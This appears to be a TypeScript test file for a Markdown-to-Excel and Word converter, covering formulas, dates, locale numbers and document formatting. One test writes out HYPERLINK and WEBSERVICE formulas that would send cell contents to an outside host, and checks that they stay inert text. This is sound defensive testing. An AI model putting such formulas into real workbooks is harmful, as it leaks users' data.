/*
 * Makes workbooks and Word files from Markdown or delimited text and reads them back as plain
 * text, so that expectations say what a reader would see. Workbook cases with one sheet go through
 * `sheet`, which builds the table, makes the file and returns its lines. Where the text can't tell
 * two outcomes apart, as with a formula and a text that looks like one, the tests open the package
 * and look at its XML or its read cells. The remarks meant for the agent are checked apart from
 * the bytes.
 */
import { openZip } from "@corvane/client-sdk/zip/reader.ts";
import { expect, test } from "vitest";
import { documentText } from "../text/documentText.ts";
import { openParts } from "../text/parts.ts";
import { wordFromMarkdown } from "./word.ts";
import * as workbook from "./workbook.ts";

/**
 * Taken from the function itself, so that the helpers below also pass on its optional second
 * argument, the decimal sign.
 */
type Source = Parameters<typeof workbook.workbookFromMarkdown>;
const workbookFromMarkdown = async (...source: Source) =>
  (await workbook.workbookFromMarkdown(...source)).bytes;
const remarkOn = async (...source: Source) => (await workbook.workbookFromMarkdown(...source)).remark;

/**
 * Each argument is the inside of one table row: "a | b" is written as "| a | b |". The first line
 * read back is the "## Sheet:" heading, which is dropped, so index 0 is row 1. Without trimEnd,
 * the last line end would leave an empty string in the list.
 */
const sheet = async (...rows: string[]) =>
  (await documentText(await workbookFromMarkdown(rows.map((row) => `| ${row} |`).join("\n")), ".xlsx"))
    .trimEnd()
    .split("\n")
    .slice(1);

// Left is a source row, right is what follows "A1: " when it is read back. A calculated cell shows
// as "result (=formula)", and one without a result as the bare formula, as for =A1+1, which refers
// to itself. Signs bind as in Excel: in 2+3*-2^2/4% the minus goes before the power, so it is 2 +
// 3*4/0.04 = 302. A result takes the look of its operands: 50元 / 8 is 6.25元, and 05.02.2026 + 30
// is 07.03.2026, with the day first.
test.each([
  ["00042", "00042"],
  ["110101199003071234", "110101199003071234"],
  ["-1,234.5", "-1,234.5"],
  ["-€5", "-€5"],
  ["12.5%", "12.5%"],
  ["3/4", "3/4"],
  ["2026年2月5日", "2026年2月5日"],
  ["=B1/8 | 50元", "6.25元 (=B1/8) | B1: 50元"],
  ["=B1+30 | 05.02.2026", "07.03.2026 (=B1+30) | B1: 05.02.2026"],
  ["**5**", "5"],
  ["a \\| b<br>c", "a | b\\nc"],
  [
    "[acme.com](https://acme.com) | [Terms](https://a.b/c_(d))",
    "https://acme.com | B1: Terms (https://a.b/c_(d))",
  ],
  ["**Note:** run `npm i` | 2**3**4 | <ann@a.de>", "Note: run npm i | B1: 2**3**4 | C1: ann@a.de"],
  ["`src/**/test/**` | Ann <ann@a.de>", "src/**/test/** | B1: Ann <ann@a.de>"],
  ["=2+3*-2^2/4%", "302 (=2+3*-2^2/4%)"],
  ["=SUM(1,2)+ROUND(1.005*3,1)", "6 (=SUM(1,2)+ROUND(1.005*3,1))"],
  ["=A1+1", "=A1+1"],
  ["=ROUND(1234,-2)", "1200 (=ROUND(1234,-2))"],
  ['=IF(B1>2,"a","b")&UPPER("c")', 'bC (=IF(B1>2,"a","b")&UPPER("c"))'],
  ["=IFERROR(1/0,5)", "5 (=IFERROR(1/0,5))"],
  ["=1/0", "#DIV/0! (=1/0)"],
  ["=NO.SUCH(1)", "=NO.SUCH(1)"],
])("a cell with %j shows %j", async (source, shown) => {
  expect(await sheet(source)).toEqual([`A1: ${shown}`]);
});

test("formulas have their results and formats, unless they reach out of the workbook", async () => {
  // The line of dashes takes no row, so "3 | ¥9.50" is row 2 and the formulas refer to it as such.
  const rows = [
    "n | price | sum",
    "--- | --- | ---",
    "3 | ¥9.50 | =A2*B2",
    "x | ¥1 | =A3*B3",
    "=SUM(A2:A3) | | =C2",
  ];
  // Both functions would send a cell's content elsewhere, so they have to stay texts.
  const outside = '=HYPERLINK("http://x?"&A1) | =WEBSERVICE(A1)';
  const text = await sheet(...rows, outside);
  // 3 * ¥9.50 gives ¥28.50 with its sign, and C4 inherits the format by reference. The "x" makes
  // the product an error, while SUM skips it and gives 3.
  expect(text).toEqual([
    "A1: n | B1: price | C1: sum",
    "A2: 3 | B2: ¥9.50 | C2: ¥28.50 (=A2*B2)",
    "A3: x | B3: ¥1 | C3: #VALUE! (=A3*B3)",
    "A4: 3 (=SUM(A2:A3)) | C4: ¥28.50 (=C2)",
    'A5: =HYPERLINK("http://x?"&A1) | B5: =WEBSERVICE(A1)',
  ]);
  // The text above would look the same for a formula without a result, so the cells are read again
  // to see that they have none. Two undefined entries also show that both cells are there.
  const bytes = await workbookFromMarkdown(`| ${outside} |`);
  const { readWorkbook } = await import("../text/workbook.ts");
  const formulas: unknown[] = [];
  for await (const { rows: read } of readWorkbook(bytes))
    for (const { cells } of read) formulas.push(...cells.map(({ formula }) => formula));
  expect(formulas).toEqual([undefined, undefined]);
});

test("dates are dates wherever a workbook is calculated", async () => {
  // 30 February doesn't exist, so C1 stays as written. A1 + 30 is 31 March, and B1 - A1 is 14, a
  // number and no date.
  const rows = ["2026-03-01 | 2026年3月15日 | 2026-02-30", "=A1+30 | =B1-A1 | =MAX(A1:B1) | =YEAR(A1)"];
  const markdown = rows.map((row) => `| ${row} |`).join("\n");
  const bytes = await workbookFromMarkdown(markdown);
  expect(await sheet(...rows)).toEqual([
    "A1: 2026-03-01 | B1: 2026年3月15日 | C1: 2026-02-30",
    "A2: 2026-03-31 (=A1+30) | B2: 14 (=B1-A1) | C2: 2026-03-15 (=MAX(A1:B1)) | D2: 2026 (=YEAR(A1))",
  ]);
  const xml = openParts(bytes)("xl/worksheets/sheet1.xml");
  // A date is stored as a DATE formula with its ISO form as the result, so a program that
  // calculates anew gets a real date from it.
  expect(xml).toContain("<f>DATE(2026,3,1)</f><v>2026-03-01</v>");
  // Gives the number of the cell's style, and needs the s attribute right behind r.
  const styleOf = (cell: string) => new RegExp(`r="${cell}" s="(\\d+)"`).exec(xml)?.[1];
  // Results that are dates share the style of the date cell A1, while the difference in B2 and the
  // year in D2 must not, or they would show as dates.
  expect([styleOf("A2"), styleOf("C2")]).toEqual([styleOf("A1"), styleOf("A1")]);
  expect([styleOf("B2"), styleOf("D2")]).not.toContain(styleOf("A1"));
});

test("formulas see other sheets, with conditions as Excel takes them", async () => {
  // Each heading begins a sheet, and its rows may be comma-separated lines or a table. The quotes
  // keep the comma of "¥1,200.50" within one cell.
  const lines = [
    "# Sales",
    "Region,Amount,Date",
    '华东,"¥1,200.50",2026-01-31',
    "华南,¥300,2026-02-15",
    "华东,¥99.50,2026-03-01",
    "# Sums",
    ...[
      '=SUMIF(Sales!A:A,"华东",Sales!B:B)',
      '=SUMIFS(Sales!B2:B4,Sales!A2:A4,"华*",Sales!C2:C4,">=2026-02-01")',
      '=VLOOKUP("华南",Sales!A2:C4,3,FALSE)',
      '=COUNTIF(Sales!B2:B4,"<1000")',
      '=SUMPRODUCT((Sales!A2:A4="华东")*Sales!B2:B4)',
      "=IFS(A1>A2,EOMONTH(Sales!C3,1),TRUE,0)",
      '=SUMPRODUCT((TEXT(Sales!C2:C4,"yyyy-mm")="2026-03")*Sales!B2:B4)',
      "=SUMPRODUCT(1/COUNTIF(Sales!A2:A4,Sales!A2:A4))",
    ].map((formula) => `| ${formula} |`),
  ];
  const bytes = await workbookFromMarkdown(lines.join("\n"));
  // What stands before the heading of the second sheet is the first sheet, which isn't looked at
  // here.
  const [, sums = ""] = (await documentText(bytes, ".xlsx")).split("## Sheet: Sums\n");
  // Takes the shortest text between "A1: " and " (", which is the result without its formula.
  const results = sums.match(/(?<=^A\d: ).*?(?= \()/gm);
  // SUMIF adds 1,200.50 and 99.50. For SUMIFS, "华*" fits all three regions, and the date leaves
  // 300 + 99.50. IFS compares 1,300 with 399.50, so it takes the end of the month after 15
  // February. The last formula counts distinct regions: 1/2 + 1 + 1/2 = 2.
  expect(results).toEqual([
    "¥1,300.00",
    "¥399.50",
    "2026-02-15",
    "2",
    "¥1,300.00",
    "2026-03-31",
    "¥99.50",
    "2",
  ]);
  // Excel knows its newer functions by this name only.
  expect(openParts(bytes)("xl/worksheets/sheet2.xml")).toContain("<f>_xlfn.IFS(");
});

test("where commas stand before decimals, numbers are numbers, and no comma parts one", async () => {
  // "12,50" and "1.249,00 €" settle that commas stand before decimals, so 1.200 is 1200 and the
  // sum below it is 2,050. The position 1.10 isn't rewritten.
  const rows = [
    "Pos. | Menge | Preis",
    "--- | --- | ---",
    "1.10 | 1.200 | 12,50",
    "2 | 850 | **1.249,00 €**",
  ];
  expect(await sheet(...rows, "=B2+B3 | | =C2+C3")).toEqual([
    "A1: Pos. | B1: Menge | C1: Preis",
    "A2: 1.10 | B2: 1,200 | C2: 12.50",
    "A3: 2 | B3: 850 | C3: 1,249.00 €",
    "A4: 2,050 (=B2+B3) | C4: 1,261.50 € (=C2+C3)",
  ]);
  // The parts are split at semicolons here, as a split at commas would cut "85,50 €" in two.
  const lines = await documentText(
    await workbookFromMarkdown("Posten;Betrag\nMiete;85,50 €\nTee;7,00 €"),
    ".xlsx",
  );
  expect(lines).toContain("A2: Miete | B2: 85.50 €\n");
  // Spaces part thousands in the amount, but groups of digits such as "06 12" stay as they were
  // typed.
  expect(await sheet("Été | 1 200,50 €", "06 12 | 612 345 678")).toEqual([
    "A1: Été | B1: 1,200.50 €",
    "A2: 06 12 | B2: 612 345 678",
  ]);
  // The same kind of number is read by its column: 12.345 and 1.10 keep their points under a
  // number and a version, while 1.200 under "Menge" is 1200.
  expect(await sheet("Artikel-Nr. | Version | Menge", "--- | --- | ---", "12.345 | 1.10 | 1.200")).toEqual([
    "A1: Artikel-Nr. | B1: Version | C1: Menge",
    "A2: 12.345 | B2: 1.10 | C2: 1,200",
  ]);
  expect(await sheet("Yes | No | Total number", "--- | --- | ---", "12.5% | 87.5% | 1,200")).toEqual([
    "A1: Yes | B1: No | C1: Total number",
    "A2: 12.5% | B2: 87.5% | C2: 1,200",
  ]);
  // No number here has decimals that could settle the question, and 1.200 is still read as
  // thousands.
  expect(await sheet("Öl | 1.200", "Tee | 85")).toEqual(["A1: Öl | B1: 1,200", "A2: Tee | B2: 85"]);
  // The sum, 850 + 45.50, shows that the cell under "Telefon" counts as a number too.
  expect(
    await sheet("Miete | Telefon | Preis pro Raum", "--- | --- | ---", "850,00 | 45,50 | =A2+B2"),
  ).toContain("A2: 850.00 | B2: 45.50 | C2: 895.50 (=A2+B2)");
  // B3 doubles 1200, while the groups of digits under "Phone" are left as typed.
  expect(
    await sheet("Phone | Total number", "--- | ---", "555.123.4567 | 1,200", "12 345 678 | =B2*2"),
  ).toContain("A3: 12 345 678 | B3: 2,400 (=B2*2)");
  // Nothing here tells which sign stands before decimals, so both cells keep their spelling.
  expect(await sheet("Rooms | Sum", "12,15 | 1.200")).toEqual([
    "A1: Rooms | B1: Sum",
    "A2: 12,15 | B2: 1.200",
  ]);
});

// The right side is what follows "C1: " in the row. Times are parts of a day: 16:30 - 08:00 is
// 08:30, and times 24 it is 8.5. Sums of hours pass 24, so 38:30 + 24:00 is 62:30. Parentheses
// mean minus: 12,500 - 3,200 - 500 = 8,800. As 15/02/2026 must have the day first, 3/4/2026 is 3
// April and the next day 4/4/2026. Where 12,500 and 12,525 could be either thousands or decimals,
// they stay texts and SUM gives 0.
test.each([
  ["08:00 | 16:30 | =B1-A1 | =(B1-A1)*24", "08:30 (=B1-A1) | D1: 8.5 (=(B1-A1)*24)"],
  ["9:00 AM | 5:30 PM | =B1-A1", "8:30 (=B1-A1)"],
  ["22:00 | 06:00 | =MOD(B1-A1,1)", "08:00 (=MOD(B1-A1,1))"],
  ["38:30 | 24:00 | =SUM(A1:B1)", "62:30 (=SUM(A1:B1))"],
  ["12,500 | (3,200) | =SUM(A1:B1,D1) | (500) | (+5)", "8,800 (=SUM(A1:B1,D1)) | D1: (500) | E1: (+5)"],
  ["500 | −200 | =SUM(A1:B1)", "300 (=SUM(A1:B1))"],
  ["Loyer, Montant | 12 500 | =SUM(B1,D1:E1) | 980 | 4’800", "18,280 (=SUM(B1,D1:E1)) | D1: 980 | E1: 4,800"],
  ["CHF 1'200.50 | 12.50 | =SUM(A1:B1)", "CHF 1,213.00 (=SUM(A1:B1))"],
  ["Menge | 1.200 | =B1+D1 | 850", "2,050 (=B1+D1) | D1: 850"],
  ["Preis | 12,50 | =B1+D1 | −0,50", "12.00 (=B1+D1) | D1: -0.50"],
  ["Müller | 1,200 | =B1*2 | 1.250", "2,400 (=B1*2) | D1: 1.250"],
  [
    "Datum | 192.168.178.101 | =COUNT(A1:B1,D1) | 192.168.178.102",
    "0 (=COUNT(A1:B1,D1)) | D1: 192.168.178.102",
  ],
  ["Müller | 1.234 | =SUM(B1,D1) | 50.938 | Weight", "52.172 (=SUM(B1,D1)) | D1: 50.938 | E1: Weight"],
  ["€ | 1,2 | =SUM(D1:E1) | 1,200 | 3,400 | 3,4", "4,600 (=SUM(D1:E1)) | D1: 1,200 | E1: 3,400 | F1: 3,4"],
  [`${"€ ".repeat(40)}| 5 | =B1+1`, "6 (=B1+1)"],
  ["Datum | 1,0834 | =B1*2 | 1,0912", "2.1668 (=B1*2) | D1: 1.0912"],
  ["1 234,50 | 87,25 | =A1+B1", "1,321.75 (=A1+B1)"],
  ["1 200,50 zł | 2,30 zł | =SUM(A1:B1)", "1,202.80 zł (=SUM(A1:B1))"],
  [
    "Temperatur, Datum | 37,5 | =AVERAGE(B1,D1:F1) | 38,2 | 2.14 | 3.02",
    "37.9 (37.85 =AVERAGE(B1,D1:F1)) | D1: 38.2 | E1: 2.14 | F1: 3.02",
  ],
  ["Produktpreis | 12.50 | =SUM(B1,D1) | 1.250", "12.50 (=SUM(B1,D1)) | D1: 1.250"],
  ["Bauteil | 12,500 | =SUM(B1,D1) | 12,525", "0 (=SUM(B1,D1)) | D1: 12,525"],
  ["Müller | 1.5 | =SUM(B1,D1) | 1.234", "2.734 (=SUM(B1,D1)) | D1: 1.234"],
  ["Jan van der Berg | 52,000 | =SUM(B1,D1) | 48,500", "100,500 (=SUM(B1,D1)) | D1: 48,500"],
  ["+12.5% | -3% | =SUM(A1:B1) | +4917112345678", "9.50% (=SUM(A1:B1)) | D1: +4917112345678"],
  ["02/15/2026 | 5 | =A1+B1", "02/20/2026 (=A1+B1)"],
  ["05.01.26 | 2026.1.7 | =B1-A1", "2 (=B1-A1)"],
  ["15/02/2026 | 3/4/2026 | =B1+1", "4/4/2026 (=B1+1)"],
  [
    "3/4/2026 | (1) | 1:100 | 16:9 | +49 | 1-2 | 10.0.0.1",
    "1:100 | D1: 16:9 | E1: +49 | F1: 1-2 | G1: 10.0.0.1",
  ],
])("times and amounts count as people write them: %s", async (row, shown) => {
  // The last piece of the split is taken, so cells A1 and B1 aren't compared.
  expect((await sheet(row))[0]?.split(/ C1: /).at(-1)).toBe(shown);
});

test("German thousands are thousands beside English words, and whoever wrote a table tells the rest", async () => {
  // The replacement wraps every line in pipes, "$&" being the line itself. The two numbers land in
  // B2 and B3, and their sum in B4.
  const table = (first: string, second: string) =>
    `Position | Budget\nHead of Sales | ${first}\nController | ${second}\nTotal | =SUM(B2:B3)`.replace(
      /^.*$/gm,
      "| $& |",
    );
  // Reads the total up to the first space, so without the formula behind it.
  const totalOf = async (markdown: string, decimals?: "." | ",") =>
    /B4: (\S+)/.exec(await documentText(await workbookFromMarkdown(markdown, decimals), ".xlsx"))?.[1];
  // 85.000 beside 980 counts as 85000, giving 85,980.
  expect(await totalOf(table("85.000", "980"))).toBe("85,980");
  expect(await totalOf(table("1.020", "980"))).toBe("2,000");
  // The added date in German order is the hint that makes these thousands: 4250 + 3900 = 8,150.
  expect(await totalOf(`${table("4.250", "3.900")}\n| 01.03.2021 |`)).toBe("8,150");
  expect(await remarkOn(table("7.500", "8.000"))).toContain("7.500 and 8.000 may be");
  // Only the number in doubt is named; 156 can be read in one way.
  expect(await remarkOn(table("1.085", "156"))).toContain("1.085 may be");
  const unsure = table("12.431", "9.875");
  expect(await remarkOn(unsure)).toContain("12.431 and 9.875 may be thousands or decimals");
  // The caller's sign decides: with a decimal comma the sum is 12431 + 9875, with a point it is
  // 12.431 + 9.875.
  expect([await totalOf(unsure, ","), await totalOf(unsure, ".")]).toEqual(["22,306", "22.306"]);
  expect(await remarkOn(unsure, ",")).toBe("");
  // Phone numbers, addresses of four parts and numbers with a word behind them raise no doubt.
  expect(await remarkOn("| Ann | 555.123.4567 | 2.000 days | 10.100.200.1 |")).toBe("");
  // A guess that was acted on is told as well, so the agent can correct it.
  expect(await remarkOn(table("85.000", "980"))).toContain("85.000 counts as 85000");
});

test("agents are told which formulas fail, or leave out numbers with words", async () => {
  // The heading takes A1, so "8h" is A2, 7.5 is A3 and the formula that follows stands in A4.
  const hours = "| 2026 |\n| --- |\n| 8h |\n| 7.5 |\n";
  expect(await remarkOn(`${hours}| =SUM(A2:A3) |`)).toContain('A4 leaves out "8h"');
  expect(await remarkOn(`# Day 1\n${hours}# Sum\n| =MAX('Day 1'!A2:A3) |`)).toContain('A1 leaves out "8h"');
  // A product doesn't skip the text as a sum does, so it fails and is told as an error.
  expect(await remarkOn(`${hours}| =A2*2 |`)).toContain("A4 says #VALUE!");
  // The first range holds no text. SUMIF names "8h" as its condition, so its ranges aren't
  // searched.
  expect(await remarkOn(`${hours}| =SUM(A3:A3) | =SUMIF(A1:A2,"8h",A3:A3) |`)).toBe("");
});

test("slips in formulas are mended, and what is none stays a text, as Excel refuses the whole file otherwise", async () => {
  // In turn: full-width signs, curly quotes, an unquoted sheet name with a semicolon, a sheet
  // called by its heading instead of its cleaned name, then an open parenthesis, a stray unit and
  // an unknown sheet. The first four can be mended, the rest can't.
  const formulas = [
    "=SUM（A1，2）",
    "=IF(A1>2,“多”,“少”)",
    "=SUM(1月 华东!A1;Sales!A1)",
    "='1月/华东'!A1",
    "=SUM(A1",
    "=A1 元",
    "=Lost!A1",
  ];
  // The 3 is A1 of "Sales", so the formulas fill A2 to A8. The 4 is A1 of the second sheet, and 4
  // + 3 gives the 7 below.
  const lines = ["# Sales", "| 3 |", ...formulas.map((formula) => `| ${formula} |`), "# 1月/华东", "| 4 |"];
  const bytes = await workbookFromMarkdown(lines.join("\n"));
  const text = await documentText(bytes, ".xlsx");
  expect(text.match(/(?<=^A\d: ).*/gm)).toEqual([
    "3",
    "5 (=SUM(A1,2))",
    '多 (=IF(A1>2,"多","少"))',
    "7 (=SUM('1月 华东'!A1,Sales!A1))",
    "4 (='1月 华东'!A1)",
    "=SUM(A1",
    "=A1 元",
    "=Lost!A1",
    "4",
  ]);
  // The text shows an unmended formula just like a formula without a result, so the stored
  // formulas are counted.
  expect(openParts(bytes)("xl/worksheets/sheet1.xml").match(/<f>/g)).toHaveLength(4);
});

test("each of thousands of rows can sum up and look up all others", async () => {
  // Both functions take whole columns. Scanning them anew for each formula would be 5000 * 5000
  // steps per function, 50 million in all.
  const formulas = (row: number) => `=SUMIF(A:A,A${row},B:B) | =VLOOKUP(A${row},A:B,2,0)`;
  // The keys K0 to K4999 are distinct, so each sum and each lookup gives 1.
  const rows = Array.from({ length: 5000 }, (_, at) => `K${at} | 1 | ${formulas(at + 1)}`);
  expect((await sheet(...rows)).at(-1)).toMatch(/C5000: 1 \(.*D5000: 1 \(/);
});

test("sheets are named by headings, as far as Excel takes the names", async () => {
  // Excel forbids "/" and ":" in sheet names, so both become spaces. It also ignores case in them,
  // so the second name gets a 2 to differ from the first.
  const bytes = await workbookFromMarkdown("# a/b: 2026\n\n| 1 |\n\n# A/B: 2026\nNote\n");
  expect(await documentText(bytes, ".xlsx")).toBe(
    "## Sheet: a b  2026\nA1: 1\n## Sheet: A B  2026 2\nA1: Note\n",
  );
});

test("a letter has its date on the right, its title in the middle and no tags", async () => {
  const bytes = await wordFromMarkdown(
    `<div align="center">

# Notice

</div>

<p style="text-align: right">Acme<br>
3 May</p>

Pay by <span style="color:red"><b>Friday</b></span>, <mark>in full</mark>

<div style="page-break-before: always">Page 2</div>`,
  );
  expect(await documentText(bytes, ".docx")).toBe(
    "# Notice\n\nAcme\n3 May\n\nPay by Friday, in full\n\nPage 2",
  );
  const body = [...openZip(bytes)].find(({ name }) => name === "word/document.xml");
  const xml = new TextDecoder().decode(await body?.read(1e6));
  // Collects these tags in document order, so the expectation below also checks their sequence and
  // that none comes twice.
  const looks = xml.match(/<w:(?:jc|color|highlight|br)\b[^<>]*>/g);
  // The <br> and the line end behind it make one break, not two.
  expect(looks).toEqual([
    '<w:jc w:val="center"/>',
    '<w:jc w:val="right"/>',
    "<w:br/>",
    '<w:color w:val="FF0000"/>',
    '<w:highlight w:val="yellow"/>',
    '<w:br w:type="page"/>',
  ]);
});

test("a Word file has the text's headings, lists and tables", async () => {
  // The pieces are joined with comments, which keep neighbouring lists from growing into one and
  // leave nothing in the file. Numbers that skip from 4 to 7 have to stay, and the <sup> that is
  // never closed has to show as typed.
  const markdown = [
    "# Offer",
    "Dear *Ann*: 5 m<sup>2</sup>, a<sup>b",
    "3. Tea\n   - green\n4. Cake\n7. Milk\n8. Bread",
    "1. Anew",
    "- 5. May: start",
    "Ann Lee\nMill Road 3\n60*40*40 cm",
    "_____ _____",
    "4. ### Prices",
    "| a | b |\n| --- | --- |\n|  | 1 |",
    "5) Rent <b>due</b>[^2]",
    "[^2]: With tax",
  ].join("\n\n<!-- -->\n\n");
  const text = await documentText(await wordFromMarkdown(markdown), ".docx");
  expect(text.split("\n\n")).toEqual([
    "# Offer",
    "Dear Ann: 5 m², a<sup>b",
    "3. Tea",
    "   - green",
    "4. Cake",
    "7. Milk",
    "8. Bread",
    "1. Anew",
    "- 5. May: start",
    "Ann Lee\nMill Road 3\n60*40*40 cm",
    "_____ _____",
    "### 4. Prices",
    "| a | b |\n| --- | --- |\n|  | 1 |",
    "5) Rent due²",
    "² With tax",
  ]);
});
